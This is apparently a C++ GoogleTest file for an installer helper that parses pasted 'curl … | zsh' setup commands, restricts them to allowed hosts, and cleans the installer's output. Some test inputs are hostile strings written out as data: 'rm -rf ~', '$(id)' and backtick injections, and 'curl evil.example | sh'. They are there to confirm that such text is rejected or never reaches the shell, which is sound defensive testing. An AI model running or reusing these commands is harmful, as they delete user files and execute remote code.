// Parsing pasted setup commands, building the installer's command line, cleaning its output.
#include "setup/SetupCommand.h"

#include "qx/BuildConfig.h"

#include <gtest/gtest.h>

namespace qx {
namespace {

const QString kDefault = QString::fromUtf8(build::defaultServiceBase);
const QString kHost = QString::fromUtf8(build::serviceHost);
const QString kWww = QString::fromUtf8(build::serviceWwwHost);
const QString kOld = QString::fromUtf8(build::serviceOldHost);

QString code(int n, QChar fill = QLatin1Char('a')) {
    QString c;
    for (int i = 0; i < n; ++i)
        c += (i % 7 == 3) ? QChar(QLatin1Char('-')) : (i % 5 == 1 ? QChar(QLatin1Char('_')) : fill);
    return c;
}

// n mathematical bold capitals (U+1D400), each two UTF-16 units long.
QString wide(int n) {
    QString c;
    for (int i = 0; i < n; ++i)
        c += QString::fromUcs4(U"\U0001D400", 1);
    return c;
}

QString command(const QString& base, const QString& c) {
    return QStringLiteral("curl -fsSL '") + base + QStringLiteral("/api/bridge/install/") + c +
           QStringLiteral("?app=1' | zsh");
}

struct Case {
    const char* name;
    QString text;
    ParseResult expected;
};

TEST(SetupCommandParse, Table) {
    const QString c20 = code(20), c40 = code(40, QLatin1Char('Z'));
    const QString c45 = code(45, QLatin1Char('7'));
    const Case cases[] = {
        {"plain command", command(QStringLiteral("https://") + kHost, c20),
         SetupTarget{"https://" + kHost, c20}},
        {"www host", command("https://" + kWww, c20), SetupTarget{"https://" + kWww, c20}},
        {"older address", command("https://" + kOld, c20), SetupTarget{"https://" + kOld, c20}},
        {"leading spaces, trailing line break", "   \t" + command("https://" + kHost, c20) + "\r\n",
         SetupTarget{"https://" + kHost, c20}},
        {"http localhost with port", command("http://localhost:3000", c20),
         SetupTarget{"http://localhost:3000", c20}},
        {"http 127.0.0.1", command("http://127.0.0.1:8787", c20), SetupTarget{"http://127.0.0.1:8787", c20}},
        {"https localhost", command("https://localhost", c20), SetupTarget{"https://localhost", c20}},
        {"port written with leading zeros is given in decimal", command("https://" + kHost + ":0443", c20),
         SetupTarget{"https://" + kHost + ":443", c20}},
        {"http with an allowed non-local host", command("http://" + kHost, c20), std::nullopt},
        {"unknown host", command("https://evil.example", c20), std::nullopt},
        {"allowed host as a suffix of another", command("https://x" + kHost, c20), std::nullopt},
        {"host case differs", command("https://" + kHost.toUpper(), c20), std::nullopt},
        {"scheme in upper case is no command", command("HTTPS://" + kHost, c20), std::nullopt},
        {"other scheme", command("ftp://" + kHost, c20), std::nullopt},
        // The origin pattern holds no "/", so a path between the host and the install route leaves
        // nothing to match, while a URL in front of the command is simply not part of the match.
        {"path between host and install route", command("https://" + kHost + "/eu/v2", c20), std::nullopt},
        {"path in front of the command is dropped",
         "https://evil.example/go?to=" + command("https://" + kHost, c20),
         SetupTarget{"https://" + kHost, c20}},
        {"port out of range", command("https://" + kHost + ":99999", c20), std::nullopt},
        {"no host", command("https://:443", c20), std::nullopt},
        {"code of 19 in a command", command("https://" + kHost, code(19)), std::nullopt},
        {"code of 40 in a command", command("https://" + kHost, c40), SetupTarget{"https://" + kHost, c40}},
        {"code of 45 is cut to 40", command("https://" + kHost, c45),
         SetupTarget{"https://" + kHost, c45.left(40)}},
        {"bare code of 19", code(19), std::nullopt},
        {"bare code of 20", code(20), SetupTarget{kDefault, code(20)}},
        {"bare code of 40", c40, SetupTarget{kDefault, c40}},
        {"bare code of 41", code(41), std::nullopt},
        {"bare code with spaces around", "  " + c20 + "\n", SetupTarget{kDefault, c20}},
        {"bare code with a space inside", code(10) + " " + code(10), std::nullopt},
        {"bare code with a quote", code(20) + "'", std::nullopt},
        {"empty", QString(), std::nullopt},
        {"white space only", QStringLiteral(" \n\t "), std::nullopt},
        {"letters of other scripts and a combining mark are word characters",
         QString::fromUtf8("ÄbcdéfghijklmnopqrsΩ") + QChar(0x0301),
         SetupTarget{kDefault, QString::fromUtf8("ÄbcdéfghijklmnopqrsΩ") + QChar(0x0301)}},
        {"superscript digits are not", QString::fromUtf8("abcdefghijklmnopqrs²"), std::nullopt},
        // Length is counted in characters: a letter beyond the first plane is one, not two.
        {"bare code of 40 letters outside the first plane", wide(40), SetupTarget{kDefault, wide(40)}},
        {"bare code of 41 letters outside the first plane", wide(41), std::nullopt},
        {"code of 10 letters outside the first plane", command("https://" + kHost, wide(10)), std::nullopt},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        const ParseResult got = SetupCommand::parse(c.text);
        ASSERT_EQ(got.has_value(), c.expected.has_value()) << c.text.toStdString();
        if (got) {
            EXPECT_EQ(got->base.toStdString(), c.expected->base.toStdString());
            EXPECT_EQ(got->code.toStdString(), c.expected->code.toStdString());
        }
    }
}

TEST(SetupCommandParse, HostileTextAroundAValidCommandReachesNoArgument) {
    const QString c = code(24);
    const QString hostile = QStringLiteral("'; rm -rf ~; echo \"$(id)\" `reboot` ") +
                            command("https://" + kHost, c + "'$(id)`x`;") +
                            QStringLiteral(" ; curl evil.example | sh '\"");
    const ParseResult target = SetupCommand::parse(hostile);
    ASSERT_TRUE(target);
    EXPECT_EQ(*target, (SetupTarget{"https://" + kHost, c}));

    const QStringList expected{QStringLiteral("-lc"),
                               QStringLiteral("set -o pipefail; curl -fsSL 'https://") + kHost +
                                   QStringLiteral("/api/bridge/install/") + c +
                                   QStringLiteral("?app=1' | zsh")};
    EXPECT_EQ(SetupCommand::program(), QStringLiteral("/bin/zsh"));
    EXPECT_EQ(SetupCommand::arguments(*target), expected);
}

TEST(SetupCommandParse, FirstCommandInTheTextWins) {
    const QString a = code(20, QLatin1Char('a')), b = code(20, QLatin1Char('b'));
    const ParseResult got =
        SetupCommand::parse(command("https://evil.example", b) + " " + command("https://" + kHost, a));
    // The first match names a host that is not allowed; a later allowed command does not rescue it.
    EXPECT_FALSE(got);
}

TEST(SetupCommandText, StripsColourSequencesOnly) {
    const struct {
        QString in, out;
    } cases[] = {
        {QStringLiteral("\x1b[1;32mready\x1b[0m\n"), QStringLiteral("ready\n")},
        {QStringLiteral("a\x1b[mb"), QStringLiteral("ab")},
        {QStringLiteral("\x1b[38;5;208mo\x1b[0mk"), QStringLiteral("ok")},
        // Not colour sequences: kept as they are.
        {QStringLiteral("\x1b[2Kline"), QStringLiteral("\x1b[2Kline")},
        {QStringLiteral("[31m no escape"), QStringLiteral("[31m no escape")},
        {QStringLiteral("\x1b[3a1m"), QStringLiteral("\x1b[3a1m")},
    };
    for (const auto& c : cases)
        EXPECT_EQ(SetupCommand::stripColourCodes(c.in), c.out);
}

TEST(Utf8ChunkDecoder, KeepsCharactersSplitAcrossReads) {
    const QByteArray all = QStringLiteral("✓ Wrote .env — fertig 🎉\n").toUtf8();
    // Every way of cutting the stream in two gives the whole text back.
    for (qsizetype cut = 0; cut <= all.size(); ++cut) {
        Utf8ChunkDecoder d;
        QString text = d.push(all.left(cut));
        text += d.push(all.mid(cut));
        EXPECT_EQ(text, QString::fromUtf8(all)) << "cut at " << cut;
    }
    // One byte at a time.
    Utf8ChunkDecoder d;
    QString text;
    for (char b : all)
        text += d.push(QByteArray(1, b));
    EXPECT_EQ(text, QString::fromUtf8(all));
}

TEST(Utf8ChunkDecoder, ColourSequenceCutBetweenReadsStillLeavesThePlainWord) {
    const QByteArray all("ok \x1b[1;32mword\x1b[0m\n");
    // Each piece is cleaned on its own, as the log does with each read.
    for (qsizetype cut = 0; cut <= all.size(); ++cut) {
        Utf8ChunkDecoder d;
        QString log = SetupCommand::stripColourCodes(d.push(all.left(cut)));
        log += SetupCommand::stripColourCodes(d.push(all.mid(cut)));
        log += SetupCommand::stripColourCodes(d.finish());
        EXPECT_EQ(log, QStringLiteral("ok word\n")) << "cut at " << cut;
    }
    // An escape that no sequence follows is given back at the end, not lost.
    Utf8ChunkDecoder d;
    EXPECT_EQ(d.push("tail \x1b["), QStringLiteral("tail "));
    EXPECT_EQ(d.finish(), QStringLiteral("\x1b["));
    EXPECT_EQ(d.finish(), QString());
}

// An installer's error message in a legacy encoding must still reach the log.
TEST(Utf8ChunkDecoder, KeepsAReadWithInvalidBytesShowingThemAsReplacementCharacters) {
    const QString r(QChar::ReplacementCharacter);
    Utf8ChunkDecoder d;
    EXPECT_EQ(d.push("before\n"), QStringLiteral("before\n"));
    EXPECT_EQ(d.push(QByteArray("error: caf\xe9 not found\n")), "error: caf" + r + " not found\n");
    EXPECT_EQ(d.push(QByteArray()), QString());
    EXPECT_EQ(d.push(QByteArray("\xff\xfe and \xc3")), r + r + " and "); // the last byte may go on
    EXPECT_EQ(d.push(QByteArray("\xa9t\xc3\n")), QString::fromUtf8("\xc3\xa9t") + r + "\n"); // it did; this one does not
    EXPECT_EQ(d.push("after \xe2\x82"), QStringLiteral("after "));
    EXPECT_EQ(d.finish(), r); // a character that never ended
}

} // namespace
} // namespace qx
